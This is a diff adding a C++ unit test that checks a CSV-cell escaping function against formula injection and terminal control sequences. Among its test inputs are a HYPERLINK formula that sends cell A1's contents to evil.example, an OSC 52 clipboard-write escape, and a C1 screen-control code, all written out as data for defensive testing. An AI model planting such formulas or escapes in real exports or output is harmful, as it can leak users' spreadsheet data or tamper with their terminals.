@@ -42,6 +42,42 @@ TEST(ReadCsv, QuotedFieldsHoldCommasLineEndsAndQuotes) {
                               {"a", "b,c", "say \"hi\""}, {"two\nlines", "", ""}, {"last", ""}}));
 }
 
+TEST(CsvCell, NoCellOpensAsAFormulaAndEveryCellReadsBackToItsText) {
+    struct Row {
+        const char* name;
+        std::string text;
+        std::string cell;
+    };
+    const Row rows[] = {
+        {"an ID", "0A1B2C", "0A1B2C"},
+        {"a sum", "=1+2+3", "\"'=1+2+3\""},
+        {"a plus", "+A1*10", "\"'+A1*10\""},
+        {"a minus", "-2+3+4", "\"'-2+3+4\""},
+        {"a function", "@SUM(1", "\"'@SUM(1\""},
+        {"a link", "=HYPERLINK(\"http://evil.example/?\"&A1,\"Fix\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Fix\"\")\""},
+        {"a tab first", "\t=1", "\\x09=1"},
+        {"a carriage return first", "\r=1", "\\x0D=1"},
+        {"a text mark first", "'=1", "\"''=1\""},
+        {"the Idx of a unit without one", "-", "-"},
+        {"OSC 52", "\x1B]52;c;ZXZpbA==\x07", "\\x1B]52;c;ZXZpbA==\\x07"},
+        {"C1 as a code point",
+         "\xC2\x9B"
+         "2J",
+         "\\x9B2J"},
+        {"a backslash", "a\\x41", "a\\x5Cx41"},
+        {"a comma and quotes", "A,\"B\"", "\"A,\"\"B\"\"\""},
+        {"a line end", "a\nb", "a\\x0Ab"},
+        {"a letter beyond ASCII", "caf\xC3\xA9", "caf\xC3\xA9"},
+    };
+    for (const Row& row : rows) {
+        const std::string cell = cli::CsvCell(row.text);
+        EXPECT_EQ(cell, row.cell) << row.name;
+        const CsvReading reading = ReadCsv(cell + '\n');
+        ASSERT_EQ(Texts(reading), (std::vector<std::vector<std::string>>{{row.text}})) << row.name;
+    }
+}
+
 TEST(ReadCsv, FieldsKnowTheirLineAndColumn) {
     const CsvReading csv = ReadCsv("id,dhcp\n\n0A1B2C,\"1\"\n\"x\ny\",z");
     ASSERT_EQ(csv.records.size(), 3U);
